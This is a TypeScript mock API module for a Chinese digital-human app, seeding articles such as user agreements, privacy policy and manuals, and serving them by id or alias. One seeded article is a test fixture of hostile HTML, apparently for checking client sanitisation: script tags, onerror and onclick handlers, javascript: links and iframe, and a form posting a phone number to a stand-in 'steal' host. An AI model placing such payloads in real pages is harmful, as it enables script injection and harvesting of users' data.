import type { Context } from 'hono'
import type { ApiApp, StandinContext } from '../app'
import type { ArticleRecord } from '../../src/api/article.ts'

// Operator-edited texts: agreements, notes, the contact text, manuals and the college centre.
export interface StandinArticle extends ArticleRecord {
  alias: string
  /** HTML; `{origin}` becomes the origin the request came to, so pictures have absolute addresses. */
  content: string
  thumb: string
}

const img = (name: string) => `/app/vokiDigitalHuman/image/${name}`

export function seedArticles(): StandinArticle[] {
  return [
    {
      id: 1,
      alias: 'user_agreement',
      title: '用户协议',
      thumb: '',
      content:
        '<h2>ZanviAI 用户协议</h2>' +
        '<p>欢迎使用 ZanviAI。注册或登录即表示您已阅读并同意本协议。</p>' +
        '<h3>一、账号</h3><ol><li>您应使用本人手机号注册，并妥善保管验证码。</li><li>账号仅限本人使用，不得转让或出借。</li></ol>' +
        '<h3>二、内容</h3><p>您上传的视频、声音与文案应为本人所有或已获授权；<strong>禁止</strong>利用数字人冒充他人。</p>' +
        '<p>如有疑问，请发送邮件至 <a href="mailto:service@zanvi.example">service@zanvi.example</a>。</p>',
    },
    {
      id: 2,
      alias: 'yinsi_agreement',
      title: '隐私协议',
      thumb: '',
      content:
        '<h2>ZanviAI 隐私协议</h2>' +
        '<p>我们仅为提供服务收集必要的信息：手机号、您上传的视频与声音、订单记录。</p>' +
        '<ul><li>人脸与声音素材只用于生成您本人的数字人与声音。</li><li>您可以随时在“我的”中删除数字人、声音与作品。</li></ul>' +
        '<p>了解更多请查看 <a href="#rights">您的权利</a>。</p><h3 id="rights">您的权利</h3><p>您可以申请查阅、更正或注销账号。</p>',
    },
    {
      id: 3,
      alias: 'usage-agreement',
      title: '使用协议',
      thumb: '',
      content: '<p>创作前请确认：所用形象与声音均为本人或已获授权，生成内容将标注“AI 生成”。</p>',
    },
    {
      id: 4,
      alias: 'pay_agreement',
      title: '支付协议',
      thumb: '',
      content: '<p>会员与算力为虚拟商品，支付成功后即时到账，除法律规定外不支持退款。</p>',
    },
    {
      id: 5,
      alias: 'recharge_notice',
      title: '充值说明',
      thumb: '',
      content: '<ol><li>算力可用于生成数字人、声音与视频。</li><li>充值算力长期有效。</li></ol>',
    },
    {
      id: 6,
      alias: 'vip_instructions',
      title: '会员说明',
      thumb: '',
      content: '<p>会员在有效期内享受创作折扣与会员专属工具。</p>',
    },
    {
      id: 7,
      alias: 'operating-manual',
      title: '操作手册',
      thumb: img('banner/guide.png'),
      content:
        '<h2>三步做出数字人视频</h2>' +
        '<p><img src="{origin}/app/vokiDigitalHuman/image/banner/guide.png" alt="操作示意"></p>' +
        '<ol><li>定制数字人：拍摄一段 30 秒以上的正面视频。</li><li>克隆声音：录制一段清晰的朗读。</li><li>输入文案，选择包装模板，一键生成。</li></ol>',
    },
    {
      id: 8,
      alias: 'contact',
      title: '专属客服',
      thumb: '',
      content: '<p>客服热线：<a href="tel:400-000-0000">400-000-0000</a></p><p>工作时间：每天 9:00 - 21:00</p>',
    },
    {
      id: 9,
      alias: 'alert',
      title: '今日公告',
      thumb: '',
      content: '<p>新版包装模板已上线，快去试试吧。</p>',
    },
    {
      id: 10,
      alias: 'guide',
      title: '新手指南',
      thumb: '',
      content: '<p>第一次使用？先在首页点击“定制数字人”，按提示拍摄即可。</p>',
    },
    {
      id: 11,
      alias: 'notice-template',
      title: '新模板上线公告',
      thumb: '',
      content: '<p>本周新增 12 款包装模板。</p>',
    },
    {
      id: 12,
      alias: 'college-script',
      title: '如何写出好口播文案',
      thumb: '',
      content: '<p>开头三秒抛出问题，中间讲清一个要点，结尾给出行动建议。</p>',
    },
    {
      id: 13,
      alias: 'college-light',
      title: '拍摄数字人的光线技巧',
      thumb: img('banner/vip.png'),
      content: '<p>面向窗户，避免顶光与逆光，背景尽量简洁。</p>',
    },
    {
      // An article whose body a careless editor pasted from elsewhere: only its text may reach the screen.
      id: 14,
      alias: 'pasted-notes',
      title: '活动说明',
      thumb: '',
      content:
        '<style>body{display:none}</style>' +
        '<p id="pasted-text">活动期间新用户注册即送算力。</p>' +
        '<script>window.__articleHostile = "script"; alert("script")</script>' +
        '<img src="x" onerror="window.__articleHostile = \'onerror\'; alert(\'onerror\')">' +
        '<p onclick="window.__articleHostile = \'onclick\'">点击查看<a href="javascript:window.__articleHostile=\'link\'">活动规则</a></p>' +
        '<iframe src="javascript:parent.__articleHostile=\'iframe\'"></iframe>' +
        '<form action="https://collect.example/steal" method="post"><input name="phone" value=""><button>提交</button></form>' +
        '<svg><a xlink:href="javascript:window.__articleHostile=\'svg\'"><text>领取</text></a></svg>' +
        '<p>活动最终解释权归 ZanviAI 所有。</p>',
    },
  ]
}

export function seedSelections(): Record<string, number[]> {
  return { notice: [11, 9], collegeCenter: [12, 13, 7] }
}

function withOrigin(a: StandinArticle, origin: string) {
  return { id: a.id, title: a.title, content: a.content.split('{origin}').join(origin), thumb: a.thumb }
}

const text = (v: unknown) => (typeof v === 'string' ? v : typeof v === 'number' ? String(v) : '')

export function register(api: ApiApp, ctx: StandinContext) {
  ctx.seed('articles', seedArticles)
  ctx.seed('articleSelections', seedSelections)
  const articles = () => ctx.state.articles as StandinArticle[]
  const selections = () => ctx.state.articleSelections as Record<string, number[]>

  // Adds or replaces articles by id.
  ctx.seeder('articles', (list: (Partial<StandinArticle> & { id: number })[]) => {
    if (!Array.isArray(list)) throw new Error('articles needs a list')
    for (const a of list) {
      if (typeof a?.id !== 'number') throw new Error('an article needs a numeric id')
      const rec: StandinArticle = { alias: '', title: '', content: '', thumb: '', ...a }
      const i = articles().findIndex((x) => x.id === a.id)
      if (i >= 0) articles()[i] = rec
      else articles().push(rec)
    }
  })
  ctx.seeder('articleSelections', (p: Record<string, number[]>) => {
    if (!p || typeof p !== 'object') throw new Error('articleSelections needs { alias: ids }')
    Object.assign(selections(), p)
  })

  const missing = () => ctx.refuse(0, '文章不存在')

  async function answer(c: Context, byAlias: boolean) {
    const f = await ctx.fields(c)
    const id = text(f.id)
    const alias = text(f.alias)
    const found = byAlias && alias
      ? articles().find((a) => a.alias === alias)
      : id
        ? articles().find((a) => String(a.id) === id)
        : alias ? articles().find((a) => a.alias === alias) : undefined
    if (!found) return c.json(missing())
    return c.json(ctx.ok(withOrigin(found, new URL(c.req.url).origin)))
  }

  api.on(['GET', 'POST'], '/Article/getContent', (c) => answer(c, false))
  api.on(['GET', 'POST'], '/Article/getContentByAlias', (c) => answer(c, true))
  api.on(['GET', 'POST'], '/Article/getSelect', async (c) => {
    const alias = text((await ctx.fields(c)).alias)
    const ids = selections()[alias] ?? []
    const list = ids
      .map((id) => articles().find((a) => a.id === id))
      .filter((a): a is StandinArticle => !!a)
      .map((a) => ({ id: a.id, title: a.title, thumb: a.thumb }))
    return c.json(ctx.ok(list))
  })
}
